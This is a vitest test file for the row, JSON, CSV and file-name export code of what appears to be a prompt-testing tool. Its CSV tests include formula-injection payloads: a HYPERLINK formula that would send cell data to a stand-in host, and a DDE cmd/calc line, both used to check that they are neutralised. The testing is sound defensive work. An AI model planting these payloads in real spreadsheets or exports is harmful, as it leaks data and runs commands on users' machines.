import { describe, expect, it } from 'vitest';
import type { RunJob } from '../run/runJob';
import {
  CSV_BOM,
  csvFile,
  csvText,
  DEFAULT_OPTIONS,
  exportedDetail,
  exportedParams,
  exportFileName,
  exportJson,
  runId,
  runRows,
  sheetTable,
  slug,
  stamp,
  summaryRows,
  type ExportInput,
} from './rows';

const results: RunJob[] = [
  {
    key: 'oa::gpt',
    providerId: 'oa',
    modelId: 'gpt',
    variantId: 'v1',
    status: 'completed',
    outputText: 'Hi, "Ann"',
    latencyMs: 12,
  },
  {
    key: 'fal::flux',
    providerId: 'fal',
    modelId: 'flux',
    status: 'completed',
    outputText: '',
    latencyMs: 30,
    outputAssets: [{ type: 'image', url: 'http://h/a.png' }],
  },
  { key: 'oa::bad', providerId: 'oa', modelId: 'bad', status: 'failed', error: 'chat failed (500)\nline' },
  { key: 'oa::slow', providerId: 'oa', modelId: 'slow', status: 'running' },
];

const input: ExportInput = {
  sessionId: 'sid-1',
  scenarioName: 'Demo',
  exportedAtIso: '2026-01-02T03:04:05.678Z',
  promptTemplate: 'Hello {{ name }} and {name}',
  variants: [{ id: 'v1', label: 'v1', text: 'Hello {{ name }} and {name}' }],
  promptParameters: { name: 'Ann' },
  modelParameters: { temperature: 0.2 },
  results,
  label: (k) => `Label ${k}`,
};

describe('run rows', () => {
  it('lays out every column in order', () => {
    const rows = runRows(input, DEFAULT_OPTIONS);
    expect(Object.keys(rows[0])).toEqual([
      'session_id',
      'scenario_name',
      'run_id',
      'timestamp',
      'provider_id',
      'model_id',
      'model_label',
      'status',
      'latency_ms',
      'output_text',
      'error',
      'output_asset_count',
      'prompt_template',
      'prompt_compiled',
      'model_params_json',
      'raw_output_json',
      'rating_score',
      'rating_label',
      'rating_notes',
      'variant_id',
      'variant_name',
      'input_tokens',
      'output_tokens',
      'cost_usd',
      'evaluator_verdicts',
    ]);
    expect(rows[0]).toMatchObject({
      run_id: 'run_001',
      model_label: 'Label oa::gpt',
      latency_ms: 12,
      prompt_compiled: 'Hello Ann and Ann',
      model_params_json: '{"temperature":0.2}',
      raw_output_json: '{"outputText":"Hi, \\"Ann\\"","error":null,"assets":[]}',
      rating_score: null,
      rating_label: null,
      rating_notes: null,
    });
    expect(rows[1]).toMatchObject({
      output_asset_count: 1,
      raw_output_json: '{"outputText":"","error":null,"assets":[{"type":"image","url":"http://h/a.png"}]}',
    });
    expect(rows[3]).toMatchObject({ status: 'running', latency_ms: null, output_text: '', error: '' });
  });

  it.each([
    [{ includePrompts: false }, ['prompt_template', 'prompt_compiled']],
    [{ includeModelParams: false }, ['model_params_json']],
    [{ includeRawOutput: false }, ['raw_output_json']],
    [{ includeRatings: false }, ['rating_score', 'rating_label', 'rating_notes']],
  ])('option %j drops %j', (off, cols) => {
    const keys = Object.keys(runRows(input, { ...DEFAULT_OPTIONS, ...off })[0]);
    for (const c of cols) expect(keys).not.toContain(c);
    expect(keys).toHaveLength(25 - cols.length);
  });

  it('gives each row the prompt, variant, tokens and verdicts of the result it holds', () => {
    const cell = (variantId: string | undefined, extra: Partial<RunJob> = {}): RunJob => ({
      key: 'oa::gpt',
      providerId: 'oa',
      modelId: 'gpt',
      variantId,
      status: 'completed',
      outputText: 'ok',
      ...extra,
    });
    const two: ExportInput = {
      ...input,
      // The editor holds the active variant, v2.
      promptTemplate: 'Bye {name}',
      variants: [
        { id: 'v1', label: 'Greeting', text: 'Hi {{ name }}' },
        { id: 'v2', label: 'v2', text: 'Bye {name}' },
      ],
      results: [
        cell('v1', {
          usage: { inputTokens: 5, outputTokens: 7 },
          costUsd: 0.019,
          eval: {
            passed: false,
            results: [
              { name: 'says hi', passed: true, message: 'Contains match' },
              { name: 'short', passed: false, message: 'Too long' },
            ],
          },
        }),
        cell('v2', { usage: { inputTokens: 0, outputTokens: 3 } }),
        // Restored from a scenario saved before results knew their variant.
        cell(undefined),
      ],
    };
    const pick = (r: Record<string, unknown>) => [
      r.prompt_template,
      r.prompt_compiled,
      r.variant_id,
      r.variant_name,
      r.input_tokens,
      r.output_tokens,
      r.cost_usd,
      r.evaluator_verdicts,
    ];
    expect(runRows(two, DEFAULT_OPTIONS).map(pick)).toEqual([
      [
        'Hi {{ name }}',
        'Hi Ann',
        'v1',
        'Greeting',
        5,
        7,
        0.019,
        [
          { rule: 'says hi', passed: true },
          { rule: 'short', passed: false },
        ],
      ],
      ['Bye {name}', 'Bye Ann', 'v2', 'v2', 0, 3, null, null],
      ['Bye {name}', 'Bye Ann', null, null, null, null, null, null],
    ]);

    const rows = runRows(two, { ...DEFAULT_OPTIONS, includeRawOutput: false, includeModelParams: false });
    const doc = JSON.parse(exportJson(two, DEFAULT_OPTIONS, rows)) as { runs: Array<Record<string, unknown>> };
    expect(doc.runs[0].evaluator_verdicts).toEqual([
      { rule: 'says hi', passed: true },
      { rule: 'short', passed: false },
    ]);
    const csvRow = csvText(rows).split('\n')[1];
    expect(csvRow.endsWith(',Hi {{ name }},Hi Ann,,,,v1,Greeting,5,7,0.019,says hi: pass; short: fail')).toBe(true);
    expect(sheetTable(rows).cells[0].slice(-6)).toEqual([
      'v1',
      'Greeting',
      5,
      7,
      0.019,
      '[{"rule":"says hi","passed":true},{"rule":"short","passed":false}]',
    ]);
  });

  it.each([
    [0, 'run_001'],
    [11, 'run_012'],
    [998, 'run_999'],
    [999, 'run_1000'],
  ])('position %i is %s', (a, id) => expect(runId(a)).toBe(id));

  it('writes an unparsable parameters text as a JSON string', () => {
    expect(exportedParams('{oops')).toBe('{oops');
    expect(exportedParams('')).toEqual({});
    expect(runRows({ ...input, modelParameters: exportedParams('{oops') }, DEFAULT_OPTIONS)[0].model_params_json).toBe(
      '"{oops"',
    );
  });

  it('writes a value that cannot become JSON as null', () => {
    const cyclic: Record<string, unknown> = {};
    cyclic.self = cyclic;
    const rows = runRows({ ...input, modelParameters: cyclic as never }, DEFAULT_OPTIONS);
    expect(rows[0].model_params_json).toBe('null');
  });

  it('exports a rating when a result has one', () => {
    const rated = { ...results[0], rating: { score: 4, label: 'good' } };
    expect(runRows({ ...input, results: [rated] }, DEFAULT_OPTIONS)[0]).toMatchObject({
      rating_score: 4,
      rating_label: 'good',
      rating_notes: null,
    });
  });
});

describe('rows of a test-case run', () => {
  const cell = (rowId: string, rowIndex: number, rowValues: Record<string, string>, sample?: number): RunJob => ({
    key: 'oa::gpt',
    providerId: 'oa',
    modelId: 'gpt',
    variantId: 'v1',
    status: 'completed',
    outputText: 'x',
    rowId,
    rowIndex,
    rowValues,
    ...(sample === undefined ? {} : { sample }),
  });
  const cases: RunJob[] = [
    cell('r1', 0, { name: 'Bo', expected: 'yes' }, 0),
    cell('r1', 0, { name: 'Bo', expected: 'yes' }, 1),
    cell('r2', 1, { name: 'Cy', city: 'Oslo, NO' }, 0),
  ];

  it('carries each row, its number, sample and values as var_ columns', () => {
    const rows = runRows({ ...input, results: cases }, DEFAULT_OPTIONS);
    expect(rows.map((r) => [r.row_id, r.row_number, r.sample, r.var_name, r.var_expected, r.var_city])).toEqual([
      ['r1', 1, 1, 'Bo', 'yes', ''],
      ['r1', 1, 2, 'Bo', 'yes', ''],
      ['r2', 2, 1, 'Cy', '', 'Oslo, NO'],
    ]);
    // Each prompt is compiled with the row's values, not the Values form's.
    expect(rows.map((r) => r.prompt_compiled)).toEqual(['Hello Bo and Bo', 'Hello Bo and Bo', 'Hello Cy and Cy']);
    const [head, first, , third] = csvText(rows).split('\n');
    expect(head.endsWith(',evaluator_verdicts,row_id,row_number,sample,var_name,var_expected,var_city')).toBe(true);
    expect(first.endsWith(',r1,1,1,Bo,yes,')).toBe(true);
    expect(third.endsWith(',r2,2,1,Cy,,"Oslo, NO"')).toBe(true);
    const doc = JSON.parse(exportJson(input, DEFAULT_OPTIONS, rows)) as { runs: Array<Record<string, unknown>> };
    expect(doc.runs[2]).toMatchObject({ row_id: 'r2', var_city: 'Oslo, NO', var_expected: '' });
  });

  it('leaves the row columns empty for results of the Values form beside them, and out of a plain run', () => {
    const mixed = runRows({ ...input, results: [results[0], cases[2]] }, DEFAULT_OPTIONS);
    expect(mixed[0]).toMatchObject({ row_id: null, row_number: null, sample: null, var_name: null, var_city: null });
    expect(mixed[0].prompt_compiled).toBe('Hello Ann and Ann');
    const plain = runRows(input, DEFAULT_OPTIONS);
    expect(Object.keys(plain[0]).filter((k) => k.startsWith('var_') || k.startsWith('row_') || k === 'sample')).toEqual(
      [],
    );
  });
});

describe('summary and JSON', () => {
  it('counts a running result only in total_runs', () => {
    expect(summaryRows(input, { ...DEFAULT_OPTIONS, includeRatings: false })).toEqual([
      { metric: 'session_id', value: 'sid-1' },
      { metric: 'scenario_name', value: 'Demo' },
      { metric: 'exported_at', value: '2026-01-02T03:04:05.678Z' },
      { metric: 'total_runs', value: 4 },
      { metric: 'completed_runs', value: 2 },
      { metric: 'failed_runs', value: 1 },
      { metric: 'include_prompts', value: true },
      { metric: 'include_model_params', value: true },
      { metric: 'include_raw_output', value: true },
      { metric: 'include_ratings', value: false },
    ]);
  });

  it('writes the document with two-space indentation and no counts', () => {
    const rows = runRows(input, DEFAULT_OPTIONS);
    const text = exportJson(input, DEFAULT_OPTIONS, rows);
    expect(text.startsWith('{\n  "exportVersion": "1.0",\n  "exportedAt": "2026-01-02T03:04:05.678Z",')).toBe(true);
    const doc = JSON.parse(text) as Record<string, unknown>;
    expect(Object.keys(doc)).toEqual(['exportVersion', 'exportedAt', 'sessionId', 'scenarioName', 'options', 'runs']);
    expect(doc.options).toEqual(DEFAULT_OPTIONS);
    expect(doc.runs).toEqual(rows);
  });
});

describe('CSV', () => {
  it.each([
    ['plain', 'plain'],
    ['ID', '"ID"'],
    ['id', 'id'],
    ['IDs', 'IDs'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['', ''],
  ])('field %j is written %j', (v, out) => expect(csvText([{ c: v }])).toBe(`c\n${out}`));

  it('writes header, rows, no trailing line feed, empty for null', () => {
    expect(
      csvText([
        { a: 1, b: null },
        { a: 2, c: true },
      ]),
    ).toBe('a,b,c\n1,,\n2,,true');
  });

  it('heads the table by first appearance', () => {
    expect(sheetTable([{ x: 1 }, { y: 2, x: 3 }])).toEqual({
      header: ['x', 'y'],
      cells: [
        [1, null],
        [3, 2],
      ],
    });
  });

  // Cells that open as formulas in spreadsheet programs; the text is kept, behind a quote.
  it.each([
    ['=HYPERLINK("http://x?d="&A1,"Click")', `"'=HYPERLINK(""http://x?d=""&A1,""Click"")"`],
    ['=1+1', `"'=1+1"`],
    ['+1', `"'+1"`],
    ['-1+2', `"'-1+2"`],
    ['@SUM(A1)', `"'@SUM(A1)"`],
    ['\t=1', `"'\t=1"`],
    ['\r=1', `"'\r=1"`],
    ["=cmd|' /C calc'!A0", `"'=cmd|' /C calc'!A0"`],
    ['-2,3', `"'-2,3"`],
  ])('hostile field %j is written %j', (v, out) => expect(csvText([{ c: v }])).toBe(`c\n${out}`));

  it.each([
    ['a=1', 'a=1'],
    [' =1', ' =1'],
    ["'=1", "'=1"],
  ])('harmless field %j stays %j', (v, out) => expect(csvText([{ c: v }])).toBe(`c\n${out}`));

  it('neutralises every column a model, scenario or prompt fills', () => {
    const hostile: ExportInput = {
      ...input,
      scenarioName: '=evil()',
      promptTemplate: '+1',
      variants: [],
      results: [{ key: '@a::-b', providerId: '@a', modelId: '-b', status: 'failed', error: '=err' }],
      label: () => '=label',
    };
    const line = csvText(runRows(hostile, DEFAULT_OPTIONS)).split('\n')[1];
    const fields = line.match(/"(?:[^"]|"")*"|[^,]*/g) ?? [];
    for (const f of fields) expect(f).not.toMatch(/^"?[=+\-@\t\r]/);
    expect(line).toContain(`"'=evil()"`);
    expect(line).toContain(`"'-b"`);
  });

  it('starts the file with a byte-order mark', () => {
    const file = csvFile([{ name: 'Zoë' }]);
    expect(file).toBe(`${CSV_BOM}name\nZoë`);
    expect([...new TextEncoder().encode(file).slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it('holds only the runs table', () => {
    const text = csvText(runRows(input, DEFAULT_OPTIONS));
    expect(text.split('\n')[0].startsWith('session_id,scenario_name,run_id,')).toBe(true);
    expect(text).not.toContain('total_runs');
  });
});

describe('file name', () => {
  const d = new Date(2026, 2, 4, 5, 6, 7);
  it.each([
    ['My Test: v2!', '', 'lumora-session-my-test-v2-20260304-050607.json'],
    ['untitled-scenario', 'session-1', 'lumora-session-untitled-scenario-20260304-050607.json'],
    ['', 'session-17', 'lumora-session-session-17-20260304-050607.json'],
    ['!!!', '', 'lumora-session-session-20260304-050607.json'],
    ['Ünï  Kod.v1_x', '', 'lumora-session-n-kod.v1_x-20260304-050607.json'],
  ])('%j (%j)', (name, sid, out) => expect(exportFileName(name, sid, 'json', d)).toBe(out));

  it('cuts the slug to 80 characters', () => expect(slug('a'.repeat(90))).toHaveLength(80));
  it('pads every field after the year', () =>
    expect(stamp(new Date(2026, 11, 31, 23, 59, 58))).toBe('20261231-235958'));
  it('names the format in capitals', () => expect(exportedDetail(4, 'csv')).toBe('Exported 4 run(s) as CSV.'));
});
